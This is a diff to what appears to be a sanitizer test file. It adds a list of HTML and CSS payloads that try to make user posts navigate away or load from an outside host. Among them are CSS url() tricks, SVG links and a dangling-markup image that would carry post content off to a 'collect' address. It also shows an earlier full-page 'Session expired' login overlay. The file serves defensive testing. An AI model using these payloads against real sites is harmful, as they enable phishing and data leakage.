@@ -141,3 +141,31 @@ export const COVER_PAYLOAD =
   '<p>Notice</p><style>:host,*{contain:none!important;overflow:visible!important}</style>' +
   '<div data-cover style="position:fixed;inset:0;z-index:2147483647;background:#fff">' +
   'Session expired. <a href="https://example.org/login">Log in again</a></div>';
+
+/**
+ * Post HTML that would lead the reader away, carry the post to another host or load from one: an
+ * image map and SVG and MathML links, a dangling address, and every way CSS and SVG name an
+ * address. None of it may navigate the app or fetch from `host` on its own.
+ */
+export function outsidePayloads(host: string): string[] {
+  const at = (path: string) => `${host}/${path}`;
+  return [
+    `<img usemap="#m" src="/files/f1.png" width="40" height="40"><map name="m"><area shape="default" href="${at('map')}"></map>`,
+    `<img usemap="#r" src="/files/f1.png" width="40" height="40"><map name="r"><area shape="default" href="/qna"></map>`,
+    `<svg width="40" height="20"><a href="${at('svg-link')}"><text y="15">svg</text></a></svg>`,
+    `<math><mi href="${at('math-link')}">m</mi></math>`,
+    `<img src="${at('picture.png')}" alt="outside">`,
+    `<picture><source srcset="${at('source.png')}"><img src="${at('picture2.png')}"></picture>`,
+    `<svg width="20" height="20"><image href="${at('svg-image.png')}" width="20" height="20"/></svg>`,
+    `<svg width="20" height="20"><filter id="f"><feImage href="${at('fe.png')}"/></filter><rect width="20" height="20" filter="url(#f)" fill="url(${at('fill.svg')}#p)"/></svg>`,
+    `<div style="background:url(${at('bg.png')});width:20px;height:20px">b</div>`,
+    `<div style="background-image:image-set('${at('set.png')}' 1x);width:20px;height:20px">s</div>`,
+    `<ul style="list-style-image:url(${at('li.png')})"><li>li</li></ul>`,
+    `<div style="border:4px solid;border-image:url(${at('border.png')}) 30 round">b</div>`,
+    `<div style="cursor:url(${at('cursor.png')}),auto;mask:url(${at('mask.svg')});shape-outside:url(${at('shape.png')})">c</div>`,
+    `<p>x</p><style>p::after{content:url(${at('content.png')})} @import url(${at('import.css')}); li{background:url(\\68 ttps\\3a //${host.replace(/^https?:\/\//, '')}/escaped.png)} @font-face{font-family:o;src:url(${at('font.woff')})}</style>`,
+    `<table background="${at('table.png')}"><tr><td>t</td></tr></table><video poster="${at('poster.png')}"></video>`,
+    // Last, as its open quote takes in all that follows.
+    `<img src="${at('collect')}?\n<p>the rest of the post</p>`,
+  ];
+}
